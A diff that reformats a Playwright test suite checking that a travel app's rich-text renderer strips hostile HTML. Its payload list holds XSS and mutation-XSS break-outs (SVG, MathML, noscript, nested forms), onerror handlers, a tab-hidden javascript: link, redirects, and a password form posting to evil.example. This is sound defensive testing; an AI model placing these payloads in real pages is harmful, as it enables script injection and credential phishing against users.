@@ -3,27 +3,53 @@
 import { test, expect } from './support/fixtures';
 import type { Page } from '@playwright/test';
 
-type Win = { kitXss?: unknown; kitRichText(html: string): void; kitLaunched: { kind: string; url: string }[]; kitOpened: string[] };
+type Win = {
+  kitXss?: unknown;
+  kitRichText(html: string): void;
+  kitLaunched: { kind: string; url: string }[];
+  kitOpened: string[];
+};
 
 const hostile: [string, string][] = [
-  ['an injected style sheet', '<style>body{background:rgb(255,0,0)!important}.kit section{display:none!important}</style><p>Giá tốt</p>'],
-  ['a form asking for a password', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="Mật khẩu"><button>Đăng nhập</button></form>'],
+  [
+    'an injected style sheet',
+    '<style>body{background:rgb(255,0,0)!important}.kit section{display:none!important}</style><p>Giá tốt</p>',
+  ],
+  [
+    'a form asking for a password',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="Mật khẩu"><button>Đăng nhập</button></form>',
+  ],
   [
     'a full-screen fixed layer with a remote picture',
     '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:url(https://evil.example/cover.png)">Khuyến mãi</div>',
   ],
-  ['a fixed layer hidden behind CSS escapes', '<div style="posi\\74ion:fixed;inset:0;background-image:u\\72l(https://evil.example/e.png)">Ưu đãi</div>'],
+  [
+    'a fixed layer hidden behind CSS escapes',
+    '<div style="posi\\74ion:fixed;inset:0;background-image:u\\72l(https://evil.example/e.png)">Ưu đãi</div>',
+  ],
   ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">Tin tức'],
   ['a base address', '<base href="https://evil.example/"><a href="/uu-dai">ưu đãi</a>'],
   ['an app class name', '<div class="gw-toast-host kit">Thông báo giả</div>'],
-  ['a legacy table background and a picture set', '<table background="https://evil.example/bg.png"><tr><td>Giá</td></tr></table><img srcset="https://evil.example/a.png 1x" alt="a">'],
-  ['frames and plug-ins', '<iframe srcdoc="<script>parent.kitXss=1</script>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">'],
+  [
+    'a legacy table background and a picture set',
+    '<table background="https://evil.example/bg.png"><tr><td>Giá</td></tr></table><img srcset="https://evil.example/a.png 1x" alt="a">',
+  ],
+  [
+    'frames and plug-ins',
+    '<iframe srcdoc="<script>parent.kitXss=1</script>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
+  ],
   ['a style-sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>Lịch trình</p>'],
   ['an error handler', '<img src="x" onerror="window.kitXss=2">'],
   ['an SVG style break-out', '<svg></p><style><a id="</style><img src=1 onerror=window.kitXss=3>">'],
-  ['a MathML comment break-out', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.kitXss=4&gt;">'],
+  [
+    'a MathML comment break-out',
+    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.kitXss=4&gt;">',
+  ],
   ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.kitXss=5>">'],
-  ['a nested form break-out', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.kitXss=6>'],
+  [
+    'a nested form break-out',
+    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.kitXss=6>',
+  ],
   ['a script address hidden by a tab', '<a href="jav&#x09;ascript:window.kitXss=7">bấm</a>'],
   ['a script element', '<script>window.kitXss=8</script><p>Ghi chú</p>'],
 ];
@@ -47,7 +73,9 @@ async function facts(page: Page): Promise<PageFacts> {
       .filter((el) => {
         const r = el.getBoundingClientRect();
         if (r.width === 0 && r.height === 0) return false;
-        return r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1;
+        return (
+          r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1
+        );
       })
       .map((el) => el.outerHTML.slice(0, 80));
     const w = window.innerWidth;
@@ -62,11 +90,19 @@ async function facts(page: Page): Promise<PageFacts> {
       href: location.href,
       baseURI: document.baseURI,
       bodyBackground: getComputedStyle(document.body).backgroundColor,
-      sectionsShown: [...document.querySelectorAll('.kit section')].filter((s) => getComputedStyle(s).display !== 'none').length,
+      sectionsShown: [...document.querySelectorAll('.kit section')].filter(
+        (s) => getComputedStyle(s).display !== 'none',
+      ).length,
       sheets: document.styleSheets.length,
       corners,
       outside,
-      forbidden: [...(probe.querySelector('.ct-html')?.querySelectorAll('style,form,input,button,textarea,select,option,iframe,object,embed,link,meta,base,script,svg,math,[class],[onerror],[srcset],[background]') ?? [])].map((e) => e.tagName),
+      forbidden: [
+        ...(probe
+          .querySelector('.ct-html')
+          ?.querySelectorAll(
+            'style,form,input,button,textarea,select,option,iframe,object,embed,link,meta,base,script,svg,math,[class],[onerror],[srcset],[background]',
+          ) ?? []),
+      ].map((e) => e.tagName),
     };
   });
 }
@@ -91,7 +127,12 @@ test.describe('hostile rich text', () => {
       expect(after.forbidden).toEqual([]);
       expect(after.outside).toEqual([]);
       expect(after.corners).toEqual([false, false, false, false]);
-      expect({ ...after, outside: [], forbidden: [], corners: [] }).toEqual({ ...before, outside: [], forbidden: [], corners: [] });
+      expect({ ...after, outside: [], forbidden: [], corners: [] }).toEqual({
+        ...before,
+        outside: [],
+        forbidden: [],
+        corners: [],
+      });
       expect(requests).toEqual([]);
       expect(await page.evaluate(() => (window as unknown as Win).kitXss)).toBeUndefined();
       // Whatever links are left go nowhere when tapped.
@@ -101,7 +142,9 @@ test.describe('hostile rich text', () => {
     });
   }
 
-  test('tel: and mailto: links reach the dialler and the mail app; web links the in-app page', async ({ page }) => {
+  test('tel: and mailto: links reach the dialler and the mail app; web links the in-app page', async ({
+    page,
+  }) => {
     await page.goto('/kit.html');
     await expect(page.getByText('Tour giờ chót')).toBeVisible();
     await page.evaluate(
@@ -117,7 +160,9 @@ test.describe('hostile rich text', () => {
       { kind: 'dial', url: 'tel:19001839' },
       { kind: 'mail', url: 'mailto:hotro@marendo.vn?subject=H%E1%BB%8Fi' },
     ]);
-    expect(await page.evaluate(() => (window as unknown as Win).kitOpened)).toEqual(['https://marendo.example/lien-he']);
+    expect(await page.evaluate(() => (window as unknown as Win).kitOpened)).toEqual([
+      'https://marendo.example/lien-he',
+    ]);
     expect(page.context().pages()).toHaveLength(1);
   });
 
@@ -129,12 +174,14 @@ test.describe('hostile rich text', () => {
       '<p style="color:#d0021b;font-size:15px;text-align:center;position:absolute">Giảm 10%</p><table width="100%"><tr><td colspan="2">Ngày 1</td></tr><tr><td>Sáng</td><td>Chiều</td></tr></table>',
     );
     const note = page.getByTestId('rich-probe').getByText('Giảm 10%');
-    expect(await note.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).fontSize, getComputedStyle(el).textAlign, getComputedStyle(el).position])).toEqual([
-      'rgb(208, 2, 27)',
-      '15px',
-      'center',
-      'static',
-    ]);
+    expect(
+      await note.evaluate((el) => [
+        getComputedStyle(el).color,
+        getComputedStyle(el).fontSize,
+        getComputedStyle(el).textAlign,
+        getComputedStyle(el).position,
+      ]),
+    ).toEqual(['rgb(208, 2, 27)', '15px', 'center', 'static']);
     expect(await page.getByTestId('rich-probe').getByText('Ngày 1').getAttribute('colspan')).toBe('2');
   });
 });
